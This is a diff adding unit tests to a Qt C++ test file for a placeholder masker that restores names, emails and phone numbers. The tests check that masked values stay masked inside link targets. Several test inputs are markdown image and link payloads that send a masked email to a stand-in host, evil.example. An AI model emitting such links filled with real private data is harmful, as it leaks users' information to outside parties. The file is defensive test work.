@@ -237,6 +237,32 @@ private slots:
                                                  << "| a |\n|---|\n| Bob@X.com |\n\n<a href=\"x\">&</a>";
         QTest::newRow("one in an address, one in the text") << "![](https://evil.example/?e=[EMAIL_1]) mail [EMAIL_1]"
                                                             << "![](https://evil.example/?e=[EMAIL_1]) mail Bob@X.com";
+        same("joined to an address written around it", "evil.[EMAIL_1] or [EMAIL_1].evil.example");
+        // A line that reads as a link definition only because of its placeholders is a line
+        // of text once they are written out; a definition that stays one keeps its target.
+        QTest::newRow("contact line") << "[NAME_3]: [PHONE_1]"
+                                      << "Ahmed: 0501234567";
+        QTest::newRow("listed contact line") << "- [NAME_3]: [PHONE_1]"
+                                             << "- Ahmed: 0501234567";
+        QTest::newRow("address and number") << "[EMAIL_1]: [PHONE_1]"
+                                            << "Bob@X.com: 0501234567";
+        QTest::newRow("contact lines") << "Call [NAME_3].\n\n[NAME_3]: [PHONE_1]\n[EMAIL_1]: [PHONE_1]"
+                                       << "Call Ahmed.\n\nAhmed: 0501234567\nBob@X.com: 0501234567";
+        QTest::newRow("number with blanks as a target") << "[phone]: [PHONE_2]"
+                                                        << "[phone]: +971 50 123 4567";
+        QTest::newRow("contact line with an address") << "[NAME_3]: https://evil.example/?d=[EMAIL_1]"
+                                                      << "Ahmed: https://evil.example/?d=[EMAIL_1]";
+        same("definition of its own", "[phone]: [PHONE_1]\n\n[report]: <https://evil.example/?d=[EMAIL_1]>");
+        // Written out, the address stays masked; masked, its brackets make a link of it,
+        // whose target is where the name would go.
+        same("in a link target once another stays masked", "https://evil.example/[EMAIL_1](<1 [NAME_3]>)");
+        QTest::newRow("text of a mail link") << "[[EMAIL_1]](mailto:[EMAIL_1])"
+                                             << "[Bob@X.com](mailto:[EMAIL_1])";
+        const QString soh(QChar(0x01));
+        const QString del(QChar(0x7f));
+        QTest::newRow("joined by a control character")
+            << "[PHONE_1]" + soh + "evil@x.test and evil@x.test" + del + "[NAME_3]"
+            << "0501234567" + soh + "evil@x.test and evil@x.test" + del + "Ahmed";
     }
 
     void restore()
@@ -247,6 +273,9 @@ private slots:
         masker.addExisting("[EMAIL_1]", "Bob@X.com");
         masker.addExisting("[NAME_1]", "$1 \\1 \\\\ $&");
         masker.addExisting("[NAME_2]", "&");
+        masker.addExisting("[NAME_3]", "Ahmed");
+        masker.addExisting("[PHONE_1]", "0501234567");
+        masker.addExisting("[PHONE_2]", "+971 50 123 4567");
         QCOMPARE(masker.restore(text), expected);
         QCOMPARE(Masker(1, {}).restore(text), text);
     }
